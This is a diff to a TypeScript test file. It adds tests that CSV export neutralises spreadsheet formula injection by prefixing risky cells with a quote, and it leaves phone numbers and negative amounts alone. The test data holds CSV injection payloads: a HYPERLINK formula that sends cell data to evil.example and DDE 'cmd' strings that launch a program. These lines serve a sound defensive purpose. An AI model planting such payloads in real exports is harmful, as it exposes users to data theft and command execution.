@@ -1,6 +1,7 @@
 import { describe, expect, test } from 'vitest';
 import { decodeJson, type JsonRecord } from '../providers/JsonRecord';
 import { csvBytes } from './csvBytes';
+import { inertCellText } from './inertCellText';
 
 /** Records come decoded from JSON text, numbers and all, exactly as the app receives them. */
 function records(json: string): JsonRecord[] {
@@ -73,6 +74,52 @@ describe('CSV cell texts', () => {
     ['["say \\"hi\\""]', '[say ""hi""]'],
   ])('%s is written as %j', (source, cell) => {
     expect(csvBytes(records(`[{"value": ${source}}]`))).toEqual(latin1(`"value"\n"${cell}"`));
+  });
+});
+
+describe('cells a spreadsheet would run', () => {
+  test.each([
+    ['=HYPERLINK("http://evil.example/?"&A1,"Click me")', true],
+    ['=1+1', true],
+    ['@SUM(A1:A9)', true],
+    ['\t=1+1', true],
+    ['\r=1+1', true],
+    ['+1+cmd|" /C calc"!A0', true],
+    ['-2+3+cmd|" /C calc"!A0', true],
+    ['+A1', true],
+    ['-A1', true],
+    ['+', false],
+    ['-', false],
+    ['+91 98888 77777', false],
+    ['+91-98888-77777', false],
+    ['+1 (555) 010-2030', false],
+    ['-5', false],
+    ['-1500.50', false],
+    ['+1.5', false],
+    ['Screen repair', false],
+    ['', false],
+    [' =1+1', false],
+    ['a=1', false],
+    ['café = good', false],
+  ])('%j is marked as text: %s', (text, marked) => {
+    expect(inertCellText(text)).toBe(marked ? `'${text}` : text);
+  });
+
+  test('a message sent as a formula reaches the file as text, its quotes doubled', () => {
+    const saved = csvBytes(
+      records(
+        '[{"name": "Guest", "phone": "+91 98888 77777", "message": "=HYPERLINK(\\"http://x.example/?\\"&A1,\\"Click me\\")"}]',
+      ),
+    );
+    expect(Buffer.from(saved).toString('latin1')).toBe(
+      '"name","phone","message"\n' +
+        '"Guest","+91 98888 77777","\'=HYPERLINK(""http://x.example/?""&A1,""Click me"")"',
+    );
+  });
+
+  test('a key is held to the same rule', () => {
+    const saved = csvBytes(records('[{"=cmd": 1, "-total": -5}]'));
+    expect(Buffer.from(saved).toString('latin1')).toBe('"\'=cmd","\'-total"\n"1","-5"');
   });
 });
 
